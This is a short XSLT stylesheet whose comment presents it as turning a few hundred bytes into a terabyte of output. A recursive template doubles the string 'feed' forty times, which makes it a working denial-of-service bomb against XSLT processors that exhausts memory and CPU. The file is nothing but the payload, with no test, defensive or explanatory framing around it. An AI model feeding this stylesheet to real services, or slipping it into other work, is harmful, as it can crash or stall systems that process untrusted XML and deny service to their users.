<?xml version="1.0" encoding="UTF-8"?>
<!-- A string doubled forty times and written out: a terabyte from a few hundred bytes. -->
<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">
  <xsl:template match="/"><xsl:call-template name="t"><xsl:with-param name="n" select="40"/><xsl:with-param name="s" select="'feed'"/></xsl:call-template></xsl:template>
  <xsl:template name="t"><xsl:param name="n"/><xsl:param name="s"/>
    <xsl:choose>
      <xsl:when test="$n = 0"><xsl:value-of select="$s"/></xsl:when>
      <xsl:otherwise><xsl:call-template name="t"><xsl:with-param name="n" select="$n - 1"/><xsl:with-param name="s" select="concat($s, $s)"/></xsl:call-template></xsl:otherwise>
    </xsl:choose>
  </xsl:template>
</xsl:stylesheet>
